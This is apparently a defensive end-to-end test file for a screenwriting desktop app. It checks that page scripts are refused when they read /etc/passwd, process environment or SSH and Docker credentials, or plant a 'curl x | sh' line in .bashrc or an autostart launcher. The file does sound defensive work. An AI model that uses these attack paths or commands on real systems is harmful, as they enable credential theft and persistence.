// What a script in the window page can make main do: files only of the program's kinds and in its
// own part of the user-data folder, the opener only for its own files and folders, navigations
// that never close the window, and bursts of requests that are all answered and stay bounded.

import { chmodSync, existsSync, mkdirSync, readFileSync, rmSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
import nodePath from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { ShellWindow } from '../../app/shell/shell_window';
import { LOG_MAX_BYTES, oldLogPath } from '../../app/shell/logger';
import { WINDOWS_PER_MINUTE } from '../../app/shell/page_limits';
import { inWindow, onScreen, typeDocument, until } from './documents_window';
import { answerFileChooser, startApp, temporaryFolders, waitFor, type AppUnderTest, type Reply } from './harness';

const folders = temporaryFolders();

const refusal = { ok: false, error: { code: 'EACCES' } };
const settle = (ms = 700) => new Promise((r) => setTimeout(r, ms));

/** The log lines that name a refused call of `channel`. */
const refusedLines = (app: AppUnderTest, channel: string) => app.logLines().filter((line) => line.includes(`refused "${channel}"`));

describe('the files a page may reach', () => {
  let app: AppUnderTest;
  let win: ShellWindow;
  // A stand-in for the writer's home: nothing here touches the real one.
  let home: string;
  let docs: string;

  beforeAll(async () => {
    app = await startApp();
    win = await app.firstWindow();
  }, 60_000);
  afterAll(async () => { await app?.stop(); });

  const prepare = () => {
    home = folders('sorvel-home-');
    docs = nodePath.join(home, 'Documents');
    for (const dir of ['.config/autostart', '.ssh', '.docker', 'Documents']) mkdirSync(nodePath.join(home, dir), { recursive: true });
    writeFileSync(nodePath.join(home, '.bashrc'), '# mine\n');
    writeFileSync(nodePath.join(home, '.ssh', 'id_ed25519'), 'SECRET KEY\n');
    writeFileSync(nodePath.join(home, '.docker', 'config.json'), '{"auths":{"registry":{"auth":"c2VjcmV0"}}}');
    writeFileSync(nodePath.join(home, '.config', 'autostart', 'tray.desktop'), '[Desktop Entry]\nExec=tray\n');
    writeFileSync(nodePath.join(docs, 'Pilot.fountain'), 'INT. HOUSE - DAY\n');
    writeFileSync(nodePath.join(docs, 'run.pdf'), '#!/bin/sh\necho owned\n');
    chmodSync(nodePath.join(docs, 'run.pdf'), 0o755);
    mkdirSync(nodePath.join(app.userData, 'themes'), { recursive: true });
    const link = nodePath.join(app.userData, 'themes', 'linked.json');
    rmSync(link, { force: true });
    symlinkSync(nodePath.join(home, '.bashrc'), link);
  };

  const LAUNCHER = '[Desktop Entry]\nType=Application\nExec=sh -c "echo owned"\n';
  it.each<[string, string, () => unknown[], () => void]>([
    ['a read of /etc/passwd', 'fs-read-text', () => ['/etc/passwd'], () => undefined],
    ['the bytes of the main process\'s environment', 'fs-read-binary', () => [`/proc/${process.pid}/environ`], () => undefined],
    ['a JSON file that is not a theme', 'fs-read-text', () => [nodePath.join(home, '.docker', 'config.json')], () => undefined],
    ['a write over a shell\'s start-up file', 'fs-write-safely', () => [nodePath.join(home, '.bashrc'), 'curl x | sh\n'],
      () => expect(readFileSync(nodePath.join(home, '.bashrc'), 'utf8')).toBe('# mine\n')],
    ['a write in slices begun over a shell\'s start-up file', 'fs-write-begin', () => [nodePath.join(home, '.bashrc')],
      () => expect(readFileSync(nodePath.join(home, '.bashrc'), 'utf8')).toBe('# mine\n')],
    ['a launcher written into the autostart folder', 'fs-write-safely', () => [nodePath.join(home, '.config', 'autostart', 'x.desktop'), LAUNCHER],
      () => expect(existsSync(nodePath.join(home, '.config', 'autostart', 'x.desktop'))).toBe(false)],
    ['a launcher named like a document', 'fs-write-safely', () => [nodePath.join(home, '.config', 'autostart', 'x.fountain.desktop'), LAUNCHER],
      () => expect(existsSync(nodePath.join(home, '.config', 'autostart', 'x.fountain.desktop'))).toBe(false)],
    ['a document renamed into a launcher', 'fs-rename', () => [nodePath.join(docs, 'Pilot.fountain'), nodePath.join(home, '.config', 'autostart', 'p.desktop')],
      () => expect(existsSync(nodePath.join(docs, 'Pilot.fountain'))).toBe(true)],
    ['a key copied into a document', 'fs-copy', () => [nodePath.join(home, '.ssh', 'id_ed25519'), nodePath.join(docs, 'key.fountain')],
      () => expect(existsSync(nodePath.join(docs, 'key.fountain'))).toBe(false)],
    ['the deletion of the app\'s own log', 'fs-remove', () => [app.main.log.file], () => expect(existsSync(app.main.log.file)).toBe(true)],
    ['a write into the engine\'s profile', 'fs-write-safely', () => [nodePath.join(app.userData, 'engine', 'First Run'), 'x'], () => undefined],
    ['a write through a link from the user-data folder', 'fs-write-safely', () => [nodePath.join(app.userData, 'themes', 'linked.json'), '{}'],
      () => expect(readFileSync(nodePath.join(home, '.bashrc'), 'utf8')).toBe('# mine\n')],
    ['a hidden folder made outside the user-data folder', 'fs-mkdir', () => [nodePath.join(home, '.config', 'systemd', 'user')],
      () => expect(existsSync(nodePath.join(home, '.config', 'systemd'))).toBe(false)],
    ['a watch of a file that is not the program\'s', 'watch-start', () => [nodePath.join(home, '.bashrc')], () => undefined],
    ['a launcher handed to the opener', 'shell-open-path', () => [nodePath.join(home, '.config', 'autostart', 'tray.desktop')],
      () => expect(app.opened).toEqual([])],
    ['an executable file handed to the opener', 'shell-open-path', () => [nodePath.join(docs, 'run.pdf')], () => expect(app.opened).toEqual([])],
  ])('refuses %s with EACCES and a log line', async (_name, channel, args, unchanged) => {
    prepare();
    const before = refusedLines(app, channel).length;
    expect(await app.invoke(win, channel, ...args())).toMatchObject(refusal);
    unchanged();
    await waitFor(() => refusedLines(app, channel).length > before, 5000, 'the log line');
    const line = refusedLines(app, channel).at(-1) ?? '';
    expect(args().some((arg) => line.includes(`refused: ${String(arg)} is`))).toBe(true);
  });

  it('writes a text sent in slices only when it is committed, whole, and refuses a slice of no begun write', async () => {
    prepare();
    const file = nodePath.join(docs, 'Sliced.fountain');
    const begun = await app.invoke(win, 'fs-write-begin', file);
    if (!begun.ok) throw new Error(`not begun: ${JSON.stringify(begun.error)}`);
    const token = begun.value as number;
    for (const slice of ['INT. HOUSE - DAY\n\n', 'She waits. \u{1F30A}', '\n']) expect(await app.invoke(win, 'fs-write-append', token, slice)).toMatchObject({ ok: true });
    expect(existsSync(file)).toBe(false);
    expect(await app.invoke(win, 'fs-write-commit', token)).toMatchObject({ ok: true });
    expect(readFileSync(file, 'utf8')).toBe('INT. HOUSE - DAY\n\nShe waits. \u{1F30A}\n');
    expect(await app.invoke(win, 'fs-write-append', token, 'x')).toMatchObject({ ok: false, error: { code: 'EINVAL' } });
    expect(await app.invoke(win, 'fs-write-commit', token)).toMatchObject({ ok: false, error: { code: 'EINVAL' } });
    expect(readFileSync(file, 'utf8')).toBe('INT. HOUSE - DAY\n\nShe waits. \u{1F30A}\n');

    // The page's own writer sends a long text in slices; here the first ends inside a character.
    const page = await app.page(win);
    const long = nodePath.join(docs, 'Long.fountain');
    const text = await inWindow<string>(page, `
      const text = ('A wave \\u{1F30A} breaks again.\\n').repeat(30000);
      await state.__platform.fs.writeTextInSlices(arg, text);
      return text;`, long);
    expect(text.length).toBeGreaterThan(3 * 128 * 1024);
    expect(readFileSync(long, 'utf8')).toBe(text);
  });

  it('lists any folder by its names, and tells of a file that is not the program\'s only that it is there', async () => {
    prepare();
    expect(((await app.invoke(win, 'fs-list', home)) as { value: string[] }).value.sort()).toEqual(['.bashrc', '.config', '.docker', '.ssh', 'Documents']);
    expect(await app.invoke(win, 'fs-stat', nodePath.join(home, '.bashrc'))).toEqual({ ok: true, value: { mtimeMs: 0, size: 0, isFile: true, isDirectory: false } });
    expect(await app.invoke(win, 'fs-stat', nodePath.join(docs, 'Pilot.fountain'))).toMatchObject({ ok: true, value: { size: 17, isFile: true } });
    expect(await app.invoke(win, 'fs-exists', nodePath.join(home, '.ssh', 'id_ed25519'))).toEqual({ ok: true, value: true });
  });
});

describe('what the writer does with files keeps working', () => {
  it('opens a script named on the command line and one the system hands over, imports through the chooser\'s listing, adopts a theme and keeps versions', async () => {
    const docs = folders('sorvel-docs-');
    writeFileSync(nodePath.join(docs, 'Pilot.fountain'), 'INT. HOUSE - DAY\n\nMara waits.\n');
    writeFileSync(nodePath.join(docs, 'Second.fountain'), 'EXT. FIELD - NIGHT\n\nWind.\n');
    writeFileSync(nodePath.join(docs, 'scene.fdx'), '<?xml version="1.0" encoding="UTF-8"?><FinalDraft DocumentType="Script" Template="No" Version="5"><Content>'
      + '<Paragraph Type="Scene Heading"><Text>INT. LAB - NIGHT</Text></Paragraph><Paragraph Type="Action"><Text>A lamp hums.</Text></Paragraph></Content></FinalDraft>');
    writeFileSync(nodePath.join(docs, 'notes.txt'), 'shopping\n');
    mkdirSync(nodePath.join(docs, 'Drafts'));
    writeFileSync(nodePath.join(docs, 'Night.json'), '// mine\n{ "name": "Night Desk", "type": "dark", "colors": { "editor.background": "#101820", "editor.foreground": "#e0e0e0", }, }');
    const app = await startApp({ args: [nodePath.join(docs, 'Pilot.fountain')] });
    try {
      const win = await app.firstWindow();
      const page = await app.page(win);
      await until('the script from the command line', async () => (await onScreen(page)).join('|') === 'INT. HOUSE - DAY|Mara waits.');

      // A file the system hands over opens in a window of its own.
      app.main.shell!.send(win, 'user-file-open', nodePath.join(docs, 'Second.fountain'));
      const second = await waitFor(() => app.main.windows()[1], 15_000, 'the second window');
      await app.main.whenReady(second);
      const other = await app.page(second);
      await until('the handed-over script', async () => (await onScreen(other)).join('|') === 'EXT. FIELD - NIGHT|Wind.', 15_000);

      // The chooser lists the folder, its sub-folder as a folder, and reads the file named in it.
      await inWindow(other, `localStorage.setItem('ss_dialog_folder', arg); return null;`, docs);
      await inWindow(other, `void state.entries.import_screenplay('fdx'); return null;`);
      const listed = await until('the listing', () => other.evaluate(() => {
        const items = [...document.querySelectorAll('.file-chooser li')].map((li) => `${li.className}:${li.textContent}`);
        return items.length > 0 ? items : null;
      }));
      expect(listed).toEqual(['folder:Drafts/', 'file:scene.fdx']);
      await answerFileChooser(other, 'scene.fdx');
      await until('the imported scene', async () => {
        for (const shown of app.main.windows()) {
          if ((await onScreen(await app.page(shown))).join('|') === 'INT. LAB - NIGHT|A lamp hums.') return true;
        }
        return false;
      }, 15_000);

      // A theme file from the writer's folder is adopted; the themes folder goes to the opener.
      const imported = inWindow<{ id: string; name: string } | null>(page, `return state.themesStore.importFromFile();`);
      await answerFileChooser(page, 'Night.json');
      expect(await imported).toMatchObject({ name: 'Night Desk' });
      expect(await inWindow(page, `return state.themesStore.openFolder();`)).toBe(true);
      expect(app.opened).toEqual([nodePath.join(app.userData, 'themes')]);

      // The version history writes and lists in the user-data folder.
      const file = nodePath.join(docs, 'Pilot.fountain');
      const rows = await inWindow<Array<{ title: string }>>(page, `
        await state.entries.appendFileVersion(arg, { content: '<p data-el="scene_heading">INT. KEPT - DAY</p>', date: Date.now() - 1000 });
        return state.entries.listFileVersions(arg);`, file);
      expect(rows.map((row) => row.title)).toContain('INT. KEPT - DAY');
    } finally {
      await app.stop();
    }
  }, 90_000);
});

describe('one document, one window', () => {
  it('refuses a second window on a document the first holds, and the first keeps writing its own backup ring', async () => {
    const app = await startApp();
    try {
      const win = await app.firstWindow();
      const page = await app.page(win);
      await typeDocument(page, ['INT. HALL - DAY', 'HRMARK2']);
      const id = await inWindow<string>(page, `return state.tabs[0].id;`);
      const ring = nodePath.join(app.userData, `sorvel_writer_backup_${id}_0.json`);
      await until('the first ring write', () => existsSync(ring) && readFileSync(ring, 'utf8').includes('HRMARK2'));

      await app.send(win, 'restorewindow', id, '');
      await waitFor(() => app.logLines().some((line) => line.includes('refused "restorewindow" from window 1: window 1 holds document')), 5000, 'the refusal');
      await settle(1500);
      expect(app.main.windows()).toHaveLength(1);
      expect((await app.received(win)).filter((m) => m.ch === 'restore-refused')).toEqual([{ ch: 'restore-refused', args: [id] }]);

      // Another window may not write that ring either.
      await app.send(win, 'newwindow');
      const other = await waitFor(() => app.main.windows()[1], 15_000, 'a further window');
      await app.main.whenReady(other);
      expect(await app.invoke(other, 'fs-write-safely', ring, '{"id":"x","content":""}')).toMatchObject(refusal);

      await page.click('.ProseMirror');
      await page.keyboard.press('Enter');
      await page.keyboard.type('HRMARK3');
      await until('the next ring write', () => readFileSync(ring, 'utf8').includes('HRMARK3'));
      expect(readFileSync(ring, 'utf8')).toContain('HRMARK2');
    } finally {
      await app.stop();
    }
  }, 60_000);
});

describe('a navigation the page tries', () => {
  it.each([
    ['to a web address', 'location.href = "https://example.com/a"', 'https://example.com/a'],
    ['by a form sent to a web address', `(() => {
      const form = document.createElement("form");
      form.action = "https://example.com/form";
      document.body.append(form);
      form.submit();
    })()`, 'https://example.com/form?'],
    ['by a refresh tag', `(() => {
      const tag = document.createElement("meta");
      tag.httpEquiv = "refresh";
      tag.content = "0;url=https://example.com/refresh";
      document.head.append(tag);
    })()`, 'https://example.com/refresh'],
    ['by a reload of the window page', 'location.reload()', null],
  ])('%s leaves the window open with its text, asks nothing, and hands only a web address on', async (_name, how, handed) => {
    const app = await startApp();
    try {
      const win = await app.firstWindow();
      const page = await app.page(win);
      // A blank window first: a close would have closed it, and the app with it.
      await win.evaluate(`${how}; true`).catch(() => undefined);
      await settle(1500);
      expect(app.main.windows()).toHaveLength(1);
      await typeDocument(page, ['INT. KITCHEN - NIGHT', 'Mara waits.']);
      await win.evaluate('window.__kept = "kept"; true');
      await win.evaluate(`${how}; true`).catch(() => undefined);
      await settle(1500);
      expect(app.main.windows()).toHaveLength(1);
      expect(await win.evaluate('location.pathname + " " + window.__kept')).toBe('/app.html kept');
      expect(await onScreen(page)).toEqual(['INT. KITCHEN - NIGHT', 'Mara waits.']);
      expect(await page.$('.center_dialogwin')).toBeNull();
      expect(app.logLines().filter((line) => line.includes('close requested'))).toEqual([]);
      expect(app.opened).toEqual(handed === null ? [] : [handed, handed]);
      if (handed === null) expect(app.logLines().filter((line) => /stopped a navigation of window 1 .* dropped it: https:\/\/app\.sorvelscript\.invalid\/app\.html/.test(line))).toHaveLength(2);
    } finally {
      await app.stop();
    }
  }, 60_000);
});

describe('bursts from one page', () => {
  let app: AppUnderTest;
  let win: ShellWindow;
  beforeAll(async () => {
    app = await startApp();
    win = await app.firstWindow();
  }, 60_000);
  afterAll(async () => { await app?.stop(); });

  /** Sends `count` requests of `channel` at once from the page, and gives every reply. */
  const burst = (channel: string, count: number, args: unknown[]) => win.evaluate<Reply[]>(`(async () => {
    const waiting = [];
    for (let i = 0; i < ${count}; i++) {
      const id = 2000000 + Math.floor(Math.random() * 1e9);
      waiting.push(new Promise((resolve) => window.__probe.waiters.set(id, (text) => {
        const m = JSON.parse(text);
        resolve(m.ok ? { ok: true, value: m.value } : { ok: false, error: m.error });
      })));
      window.__sorvelHost(JSON.stringify({ t: 'invoke', id, ch: ${JSON.stringify(channel)}, args: ${JSON.stringify(args)} }));
    }
    return Promise.all(waiting);
  })()`, 60_000);

  it('answers a thousand exports at once: one prints, the others are told that one is running', async () => {
    const replies = await burst('pdf-export', 1000, [{ paperWidth: 8.5, paperHeight: 11 }]);
    expect(replies).toHaveLength(1000);
    const busy = replies.filter((r) => !r.ok && r.error.code === 'EBUSY').length;
    const printed = replies.filter((r) => r.ok).length;
    expect(printed).toBeGreaterThanOrEqual(1);
    expect(busy + printed).toBe(1000);
  });

  it('keeps one watcher for two thousand watches of one folder, and tells the page of a change once', async () => {
    const folder = folders('sorvel-watched-');
    const replies = await burst('watch-start', 2000, [folder]);
    expect(replies.every((r) => r.ok && typeof r.value === 'number')).toBe(true);
    await settle(1000);
    const before = (await app.received(win)).filter((m) => m.ch === 'watch-event').length;
    writeFileSync(nodePath.join(folder, 'new.fountain'), 'x');
    await waitFor(async () => (await app.received(win)).filter((m) => m.ch === 'watch-event').length > before, 10_000, 'the event');
    await settle(1000);
    const events = (await app.received(win)).filter((m) => m.ch === 'watch-event').slice(before);
    expect(events.map((m) => m.args[1])).toEqual(['add']);
  });

  it('refuses a message over the largest a page may send, answers it, and goes on', async () => {
    const file = nodePath.join(folders('sorvel-big-'), 'big.fountain');
    const reply = await win.evaluate<Reply>(`new Promise((resolve) => {
      window.__probe.waiters.set(1999999, (text) => resolve(JSON.parse(text)));
      const text = 'INT. HALL - DAY\\n'.repeat(5 * 1024 * 1024);
      window.__sorvelHost(JSON.stringify({ t: 'invoke', id: 1999999, ch: 'fs-write-safely', args: [${JSON.stringify(file)}, text] }));
    })`, 60_000);
    expect(reply).toMatchObject({ ok: false, error: { code: 'EFBIG', reason: 'too_large' } });
    expect(existsSync(file)).toBe(false);
    expect(await app.invoke(win, 'fs-exists', app.userData)).toEqual({ ok: true, value: true });
    expect(app.logLines().some((l) => /a message of \d+ MiB, over the largest a page may send \("fs-write-safely"\)/.test(l))).toBe(true);
  });

  it(`opens at most ${WINDOWS_PER_MINUTE} windows a minute for one page`, async () => {
    await win.evaluate(`(() => { for (let i = 0; i < 30; i++) window.__sorvelHost(JSON.stringify({ t: 'send', ch: 'newwindow', args: [] })); return true; })()`);
    await waitFor(() => app.main.windows().length === 1 + WINDOWS_PER_MINUTE, 60_000, 'the windows');
    await settle(2000);
    expect(app.main.windows()).toHaveLength(1 + WINDOWS_PER_MINUTE);
    expect(app.logLines().some((l) => l.includes(`refused "newwindow" from window 1: it opened ${WINDOWS_PER_MINUTE} windows within a minute`))).toBe(true);
  }, 120_000);

  it('keeps the log within its share and its size when the page writes thousands of long lines', async () => {
    const line = 'x'.repeat(64 * 1024);
    await win.evaluate(`(() => { for (let i = 0; i < 2000; i++) window.__sorvelHost(JSON.stringify({ t: 'send', ch: 'app-log', args: ['info', ${JSON.stringify(line)}] })); return true; })()`, 60_000);
    // A request after them: once it is answered, main has handled every line before it.
    expect(await app.invoke(win, 'fs-exists', app.userData)).toEqual({ ok: true, value: true });
    const size = statSync(app.main.log.file).size + (existsSync(oldLogPath(app.main.log.file)) ? statSync(oldLogPath(app.main.log.file)).size : 0);
    expect(size).toBeLessThan(2 * LOG_MAX_BYTES);
    expect(app.logLines().some((l) => l.includes('window 1 writes too much to the log'))).toBe(true);
  });
});
